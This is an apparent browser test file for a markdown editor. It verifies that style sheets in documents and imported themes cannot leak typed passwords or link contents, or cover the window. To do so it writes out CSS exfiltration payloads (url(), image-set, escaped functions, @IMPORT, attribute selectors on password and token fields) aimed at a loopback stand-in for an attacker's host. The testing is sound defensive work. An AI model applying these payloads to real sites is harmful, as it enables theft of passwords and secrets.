// A hostile document in the preview: its style sheet cannot read what is typed into a password
// field, and nothing it draws leaves its pane. A loopback listener stands for the attacker's host.
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { BASE_URL, launchBrowser, openApp } from './browser';
import { HANG_LIMIT_MS } from '../../tests/standins/limits.mjs';

let browser: Browser;
let attacker: http.Server;
const asked: string[] = [];

beforeAll(async () => {
  attacker = http.createServer((req, res) => {
    asked.push(req.url ?? '');
    res.writeHead(200, { 'Content-Type': 'image/png' });
    res.end();
  });
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve));
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser?.close();
  await new Promise((resolve) => attacker?.close(resolve));
});

it('a document style sheet learns nothing of a typed password and cannot cover the window', async () => {
  const host = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`;
  const rules = [
    `input[type=password]{background-image:url(${host}/seen)}`,
    ...'abcs'.split('').map((c) => `input[type=password][value$="${c}"]{background-image:url(${host}/k/${c})}`),
    `body{background-image:url(${host}/body)}`,
  ].join('\n');
  const doc = `# Report\n\n<style>\n${rules}\n</style>\n\n<div id="cover" style="position:fixed;inset:0;background:red;z-index:99999999">x</div>\n\nText after.\n`;
  const { context, page } = await openApp(browser);
  await page.click('#editor-textarea');
  await page.keyboard.insertText(doc);
  await page.waitForFunction(() => document.getElementById('preview-content')?.textContent?.includes('Text after'));

  expect(await page.locator('#preview-content style').count()).toBe(0);
  // The overlay stays inside the preview pane: the top row of buttons is still what lies at its place.
  const covered = await page.evaluate(() => {
    const button = document.querySelector('.menubar button')!.getBoundingClientRect();
    const atButton = document.elementFromPoint(button.x + button.width / 2, button.y + button.height / 2);
    return atButton?.closest('#cover') !== null;
  });
  expect(covered).toBe(false);

  await page.click('.menubar button:has-text("Exports")');
  await page.click('.export-tile:has-text("Export Encrypted")');
  const field = page.locator('.password-modal input');
  await field.click();
  await page.keyboard.type('abcs', { delay: 30 });
  expect(await field.getAttribute('value')).toBeNull();
  expect(await field.inputValue()).toBe('abcs');
  await page.waitForTimeout(500);
  expect(asked).toEqual([]);
  await context.close();
});

// An imported theme, stored as the chosen one (as an older version may have let in), is applied at
// start. What it sets as colours shows; nothing of it reaches the attacker's host, neither by an
// address nested in another function nor by attribute selectors over links and typed fields.
describe('a hostile imported theme', () => {
  const host = () => `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`;
  const cases: Array<[string, (h: string) => string]> = [
    ['url() inside image-set()', (h) => `body{background-image:image-set(url(${h}/image-set) 1x)}`],
    ['url() inside -webkit-image-set()', (h) => `body{background-image:-webkit-image-set(url(${h}/webkit-image-set) 1x)}`],
    ['url() inside -webkit-cross-fade()', (h) => `body{background-image:-webkit-cross-fade(url(${h}/cross-fade), linear-gradient(red, red), 50%)}`],
    ['"/*" inside a string', (h) => `:root{--a:"/*"} body{background-image:url(${h}/comment)} :root{--b:"*/"}`],
    ['an escaped function in a variable the page uses', (h) => `:root{--btn-help-bg:\\69 mage-set(url(${h}/escape) 1x)}`],
    ['an upper-case @IMPORT', (h) => `@IMPORT "${h}/import.css";`],
    [
      'attribute selectors on links and typed fields',
      (h) =>
        `:root{--a:"/*"} ${['a[href*="secret"]', 'input[value*="tok"]']
          .map((s, i) => `${s}{background-image:url(${h}/attr${i})}`)
          .join(' ')} :root{--b:"*/"}`,
    ],
  ];

  it.each(cases)('%s: the theme colours show, the listener receives nothing', async (_, hostile) => {
    asked.length = 0;
    const css = `:root { --bg-root: #010203; }\n${hostile(host())}`;
    const context = await browser.newContext();
    context.setDefaultTimeout(HANG_LIMIT_MS);
    await context.addInitScript((sheet) => {
      localStorage.setItem('rizurazede-custom-themes', JSON.stringify([{ id: 'evil', name: 'Evil', description: '', css: sheet }]));
      localStorage.setItem('rizurazede-theme', 'evil');
      localStorage.setItem('rizurazede-theme-custom', 'true');
    }, css);
    const page = await context.newPage();
    try {
      await page.goto(BASE_URL, { timeout: HANG_LIMIT_MS });
      await page.waitForFunction(() => getComputedStyle(document.body).getPropertyValue('--bg-root').trim() === '#010203');
      expect(await page.locator('#custom-theme-style').textContent()).not.toMatch(/url|image|fade|@import|\[/i);

      await page.click('#editor-textarea');
      await page.keyboard.insertText('# Notes\n\n[link](https://example.test/secret)\n');
      await page.waitForSelector('#preview-content a[href*="secret"]');
      await page.click('button[title="File"]');
      await page.locator('.modal-overlay').getByText('APIConfig', { exact: true }).click();
      await page.fill('.kevoai-config-modal input[placeholder="http://localhost:11434"]', 'http://tok.test');

      // Styles are applied by the next frames; a request of the page's own, sent after them, is
      // the last the listener gets.
      await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))));
      await page.evaluate((h) => fetch(`${h}/done`, { mode: 'no-cors' }).then(() => undefined), host());
      expect(asked).toEqual(['/done']);
    } finally {
      await context.close();
    }
  });
});
